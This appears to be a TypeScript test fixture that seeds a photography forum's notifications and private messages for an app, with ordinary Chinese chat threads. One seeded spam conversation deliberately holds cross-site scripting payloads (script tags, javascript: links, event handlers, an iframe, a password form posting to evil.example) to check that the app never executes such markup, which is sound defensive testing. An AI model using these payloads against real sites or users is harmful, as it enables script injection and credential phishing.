// The members' notifications and private conversations on the forum service.
// Notes and messages are written the way the service renders them for the app
// (bb2html): links, smileys, quotations in <i>, the odd coloured word. Times
// are ages before the moment of the request, so relative times read the same
// on every run. The notifications point at real posts of the sample threads.

import { onStandInReset } from '../control';
import { postsOf } from './posts';
import { THREADS, type SampleThread } from './threads';
import { USERS } from './users';

const MINUTE = 60;
const HOUR = 3600;
const DAY = 86_400;

/** Members who write to the seeded members but never sign in themselves. */
const PEN_FRIENDS: Record<string, string> = {
  '10005': '山野间', '10008': '蓝调时刻', '10013': '追光的猫', '10021': '老胶片', '10027': '远方的云', '10034': '快门声声',
  '10041': '小满', '10042': '慢门', '10043': '林间小鹿', '10044': '晚风', '10045': '海边的灯塔', '10046': '拾光者',
  '10047': '青柠', '10048': '阿杰', '10049': '胶片机', '10050': '云上', '10051': '长焦控', '10052': '夜行者',
  '10053': '小树苗', '10054': '一米阳光', '10055': '清风徐来', '10056': '半夏', '10057': '南山',
  /** Sends spam with markup that must never run. */
  '10077': '器材小贩',
};

export const HOSTILE_SENDER = { uid: '10077', name: '器材小贩' };

export function memberName(uid: string): string {
  return USERS.find((u) => u.uid === uid)?.username ?? PEN_FRIENDS[uid] ?? `会员${uid}`;
}

function escapeHtml(text: string): string {
  return text.replaceAll('&', '&amp;').replaceAll('<', '&lt;').replaceAll('>', '&gt;').replaceAll('"', '&quot;');
}

/** A smiley on the forum host; "{forum}" becomes the forum's origin when the reply is sent. */
function smiley(name: string): string {
  return `<img src="{forum}/static/image/smiley/default/${name}.gif" smilieid="1" border="0" alt="" />`;
}

// --- notifications -------------------------------------------------------------

export interface SampleNotify {
  id: string;
  uid: string;
  type: string;
  authorid: string;
  author: string;
  note: string;
  /** Seconds before the request. */
  ago: number;
  from_id: string;
  from_idtype: string;
  from_num: string;
  /** Unread until marked read. */
  unread: boolean;
}

const spaceLink = (uid: string) => `<a href="home.php?mod=space&amp;uid=${uid}" target="_blank">${escapeHtml(memberName(uid))}</a>`;
const findPostLink = (tid: string, pid: string, text: string) => `<a href="thread-${tid}-findpost-${pid}.html" target="_blank">${escapeHtml(text)}</a>`;
const redirectLink = (tid: string, pid: string, text: string) =>
  `<a href="forum.php?mod=redirect&amp;goto=findpost&amp;ptid=${tid}&amp;pid=${pid}" target="_blank">${escapeHtml(text)}</a>`;
const threadLink = (tid: string, text: string) => `<a href="forum.php?mod=viewthread&amp;tid=${tid}" target="_blank">${escapeHtml(text)}</a>`;

/** A reply on one of the member's threads by someone else: the post a notification can point at. */
interface Reply {
  thread: SampleThread;
  pid: string;
  floor: number;
  authorid: string;
  excerpt: string;
}

function repliesTo(uid: string): Reply[] {
  const out: Reply[] = [];
  for (const thread of THREADS.filter((t) => t.authorid === uid)) {
    const posts = postsOf(thread);
    // a reply deep in the thread, so the jump lands past its first page
    const deep = posts.findIndex((p, i) => i >= 24 && p.authorid !== uid);
    const near = posts.findIndex((p, i) => i >= 1 && p.authorid !== uid);
    for (const at of [deep, near]) {
      if (at < 0) continue;
      const post = posts[at];
      out.push({ thread, pid: post.pid, floor: at + 1, authorid: post.authorid, excerpt: post.bbc.slice(0, 24) });
    }
  }
  return out;
}

function makeNotifies(uid: string, count: number, unread: number): SampleNotify[] {
  const replies = repliesTo(uid);
  const out: SampleNotify[] = [];
  let ago = 25 * MINUTE;
  for (let i = 0; i < count; i++) {
    const r = replies[i % Math.max(1, replies.length)];
    const base = { id: String(7_100_000 + Number(uid) * 100 + i), uid, ago, from_num: '1', unread: i < unread };
    ago += (i % 3 === 0 ? 5 : 17) * HOUR + i * 7 * MINUTE;
    if (!r) {
      out.push({ ...base, type: 'system', authorid: '0', author: '', from_id: '0', from_idtype: 'system', note: '欢迎加入栎川视界摄影社区！' });
      continue;
    }
    const subject = r.thread.subject;
    switch (i % 6) {
      case 0:
      case 3:
        out.push({
          ...base, type: 'post', authorid: r.authorid, author: memberName(r.authorid), from_id: r.pid, from_idtype: 'post',
          note: `${spaceLink(r.authorid)} 回复了您的帖子 ${findPostLink(r.thread.tid, r.pid, subject)} &nbsp; ${findPostLink(r.thread.tid, r.pid, '查看')}`,
        });
        break;
      case 1:
        out.push({
          ...base, type: 'post', authorid: r.authorid, author: memberName(r.authorid), from_id: r.pid, from_idtype: 'quote',
          note: `${spaceLink(r.authorid)} 在 ${redirectLink(r.thread.tid, r.pid, subject)} 中引用了您的帖子 <i>“${escapeHtml(r.excerpt)}”</i>`,
        });
        break;
      case 2:
        out.push({
          ...base, type: 'system', authorid: '0', author: '', from_id: r.thread.tid, from_idtype: 'rate',
          note: `您的主题 ${threadLink(r.thread.tid, subject)} 被管理员评为精华，获得 <strong>5</strong> 积分奖励 ${smiley('victory')}`,
        });
        break;
      case 4:
        out.push({
          ...base, type: 'post', authorid: r.authorid, author: memberName(r.authorid), from_id: r.pid, from_idtype: 'post',
          // the older form of the address: the post first, then the thread
          note: `${spaceLink(r.authorid)} 回复了您的帖子 <a href="forum.php?mod=redirect&amp;goto=findpost&amp;pid=${r.pid}&amp;ptid=${r.thread.tid}" target="_blank">${escapeHtml(subject)}</a>`,
        });
        break;
      default:
        out.push({
          ...base, type: 'system', authorid: '0', author: '', from_id: '0', from_idtype: 'system',
          // a link with the post but not the thread: it leads nowhere in the app
          note: `系统提醒：您在 <a href="forum.php?mod=redirect&amp;goto=findpost&amp;pid=${r.pid}" target="_blank">${escapeHtml(subject)}</a> 的回帖已通过审核`,
        });
    }
  }
  return out;
}

const SEED_NOTIFIES: Record<string, () => SampleNotify[]> = {
  '10001': () => makeNotifies('10001', 27, 3),
  '10002': () => makeNotifies('10002', 2, 1),
};

const notifies = new Map<string, SampleNotify[]>();

/** The member's notifications, newest first. */
export function notifiesOf(uid: string): SampleNotify[] {
  let held = notifies.get(uid);
  if (!held) notifies.set(uid, (held = SEED_NOTIFIES[uid]?.() ?? []));
  return held;
}

/** Marks one of the member's notifications read; false when the member has no such notification. */
export function markNotifyRead(uid: string, id: string): boolean {
  const notify = notifiesOf(uid).find((n) => n.id === id);
  if (!notify) return false;
  notify.unread = false;
  return true;
}

// --- conversations -------------------------------------------------------------

export interface SampleMessage {
  id: string;
  from: string;
  /** Seconds before the request. */
  ago: number;
  html: string;
}

export interface SampleConversation {
  plid: string;
  members: [string, string];
  /** Oldest first. */
  messages: SampleMessage[];
  /** How many of the last messages to each member are unread, by member. */
  unread: Map<string, number>;
}

type Line = [from: string, ago: number, html: string];

const ME = '10001';
const NORTH = '10002';
const FILM = '10003';

/** A conversation of two seeded members: Xiapu at dawn, a gear fair, an old lens. */
const WITH_NORTH: Line[] = [
  [NORTH, 34 * DAY + 20 * MINUTE, '你好，看了你在风光版发的霞浦那组片子，太喜欢了！'],
  [NORTH, 34 * DAY + 19 * MINUTE, '想请教一下，早上几点到的北岐？'],
  [ME, 33 * DAY, '谢谢！大概五点半到的，六点前的光线最好。'],
  [ME, 33 * DAY - 2 * MINUTE, '记得带上长焦，滩涂的线条用 200mm 压缩一下很出效果。'],
  [NORTH, 30 * DAY, `收到，我下个月也打算去一趟${smiley('smile')}`],
  [NORTH, 30 * DAY - MINUTE, '住宿有推荐吗？'],
  [ME, 29 * DAY, '我住的是沙江村附近的民宿，走路十分钟就到滩涂。<br />旺季要提前订，不然很难抢到。'],
  [ME, 29 * DAY - 3 * MINUTE, '老板人很好，还会告诉你每天的潮汐时间。'],
  [NORTH, 20 * DAY, '我已经到霞浦啦，今天早上拍了一组，晚点发给你看看。'],
  [NORTH, 20 * DAY - 10 * MINUTE, '这是我刚发的帖子：<a href="{forum}/thread-3186385-1-1.html" target="_blank">霞浦的晨雾，求拍砖</a>'],
  [ME, 19 * DAY, '构图不错！第二张如果再等十分钟，渔民收网的时候会更有故事感。'],
  [NORTH, 19 * DAY - 5 * MINUTE, '有道理，明天再去试试。'],
  [NORTH, 12 * DAY, '回来整理了一下，后期还是有点拿不准色调。'],
  [ME, 12 * DAY - 30 * MINUTE, '可以试试把蓝色的饱和度降一点，高光往暖色偏，清晨的氛围会更明显。'],
  [ME, 12 * DAY - 31 * MINUTE, '<i>高光往暖色偏</i>这一步别加太多，容易脏。'],
  [NORTH, 5 * DAY, `照你说的调了，效果好多了${smiley('biggrin')}`],
  [ME, 5 * DAY - HOUR, '不客气，互相学习。'],
  [NORTH, 3 * DAY, '对了，你那台 Z 8 用得怎么样？我在纠结要不要换。'],
  [ME, 3 * DAY - 20 * MINUTE, '对焦和续航都很满意，就是机身有点重，长时间手持会累。'],
  [NORTH, 2 * DAY, '那镜头你一般带哪几支？'],
  [ME, 2 * DAY - 10 * MINUTE, '出门基本就是 24-70 和 70-200，拍风光再加一支 14-24。'],
  [NORTH, DAY + 2 * HOUR, '明白了，谢谢！周末器材城有活动，我去看看。'],
  [ME, 5 * HOUR, '周末我也去，要不要一起？'],
  [NORTH, 2 * HOUR + 5 * MINUTE, '好啊！上午十点门口见？'],
  [NORTH, 2 * HOUR + 4 * MINUTE, '我顺便把那支老蔡司带上，你帮我看看有没有霉。'],
  [NORTH, 2 * HOUR + 3 * MINUTE, '地址我发你：<font color="#ff0000">器材城东门</font>，<a href="{forum}/forum.php?mod=viewthread&amp;tid=3186392" target="_blank">活动详情</a>'],
  [NORTH, 10 * MINUTE, `到了跟我说一声${smiley('smile')}`],
];

const WITH_FILM: Line[] = [
  [FILM, DAY + 3 * HOUR, '你好，二手版那支 35mm 还在吗？'],
  [ME, 20 * HOUR, '还在的，成色九五新，箱说全。'],
  [FILM, 30 * MINUTE, '好的，我周末过来看看，可以吗？'],
];

/** Spam whose markup tries everything that must never run in the app. */
const FROM_HOSTILE: Line[] = [
  [HOSTILE_SENDER.uid, 6 * HOUR, '<script>window.__pwned = "script"</script>全新相机低价出售，<b>仅限今天</b>！'],
  [HOSTILE_SENDER.uid, 6 * HOUR - MINUTE, '<a href="javascript:window.__pwned=&quot;link&quot;">点击领取器材优惠券</a>'],
  [HOSTILE_SENDER.uid, 6 * HOUR - 2 * MINUTE, '看看实拍图<img src="x.gif" onerror="window.__pwned=&quot;onerror&quot;" />'],
  [HOSTILE_SENDER.uid, 6 * HOUR - 3 * MINUTE, '<a href="http://evil.example/deal" onclick="window.__pwned=&quot;onclick&quot;" id="cookie" name="location">官方网站</a>'],
  [HOSTILE_SENDER.uid, 6 * HOUR - 4 * MINUTE, '<iframe src="javascript:top.__pwned=&quot;iframe&quot;"></iframe><style>body{display:none}</style>正常的文字'],
  [HOSTILE_SENDER.uid, 5 * MINUTE, '<svg onload="window.__pwned=&quot;svg&quot;"></svg><form action="http://evil.example/"><input value="密码" /></form><p style="position:fixed;inset:0;background:url(http://evil.example/x.png)">联系我</p>'],
];

/** Lines for the older conversations with other members. */
const CHATTER = [
  '你好，请问这张照片是用什么镜头拍的？',
  '周末的外拍活动还有名额吗？',
  '谢谢分享，学到了很多。',
  '后期的预设可以分享一下吗？',
  '我的相机也遇到过同样的问题，送修后好了。',
  `好的，没问题${smiley('smile')}`,
  '下次有机会一起去扫街。',
  '那张日落的片子能授权给我们公众号用吗？会署名的。',
  '收到，谢谢！',
  '版聚的时间定在下个月第一个周六。',
  '我把原图发你邮箱了，注意查收。',
  '哈哈，那天的云确实太给力了。',
];

function lines(seed: number, other: string): Line[] {
  const count = 1 + (seed % 9);
  const newest = 2 * DAY + seed * 7 * HOUR;
  return Array.from({ length: count }, (_v, i): Line => {
    const from = (seed + i) % 3 === 0 ? ME : other;
    return [from, newest + (count - 1 - i) * 3 * HOUR, CHATTER[(seed * 5 + i) % CHATTER.length]];
  });
}

function conversation(plid: string, a: string, b: string, script: Line[], unread: Record<string, number> = {}): SampleConversation {
  return {
    plid,
    members: [a, b],
    messages: script.map(([from, ago, html], i) => ({ id: `${plid}${String(i + 1).padStart(3, '0')}`, from, ago, html })),
    unread: new Map(Object.entries(unread)),
  };
}

function seedConversations(): SampleConversation[] {
  const older = Object.keys(PEN_FRIENDS)
    .filter((uid) => uid !== HOSTILE_SENDER.uid)
    .map((uid, i) => conversation(String(8_800 + i), ME, uid, lines(i + 1, uid)));
  return [
    conversation('8701', ME, NORTH, WITH_NORTH, { [ME]: 4 }),
    conversation('8702', ME, FILM, WITH_FILM, { [ME]: 1 }),
    conversation('8703', ME, HOSTILE_SENDER.uid, FROM_HOSTILE, { [ME]: 6 }),
    ...older,
  ];
}

let conversations: SampleConversation[] = seedConversations();

const other = (c: SampleConversation, uid: string) => (c.members[0] === uid ? c.members[1] : c.members[0]);
const lastOf = (c: SampleConversation) => c.messages[c.messages.length - 1];

/** The member's conversations with unread messages (`unread`) or without, the latest first. */
export function conversationsOf(uid: string, unread: boolean): SampleConversation[] {
  return conversations
    .filter((c) => c.members.includes(uid) && (c.unread.get(uid) ?? 0) > 0 === unread)
    .sort((a, b) => lastOf(a).ago - lastOf(b).ago);
}

export function conversationWith(uid: string, touid: string): SampleConversation | undefined {
  return conversations.find((c) => c.members.includes(uid) && other(c, uid) === touid && uid !== touid);
}

/** Whether message `index` of the conversation is one of the unread ones to `uid`. */
export function isUnreadFor(c: SampleConversation, index: number, uid: string): boolean {
  let left = c.unread.get(uid) ?? 0;
  for (let i = c.messages.length - 1; i >= 0 && left > 0; i--) {
    if (c.messages[i].from === uid) continue;
    if (i === index) return true;
    left--;
  }
  return false;
}

/** Reading a conversation marks it read for the reader. */
export function markConversationRead(c: SampleConversation, uid: string): void {
  c.unread.set(uid, 0);
}

export { other as partnerOf, lastOf as lastMessageOf };

function reset(): void {
  notifies.clear();
  conversations = seedConversations();
}

onStandInReset(reset);
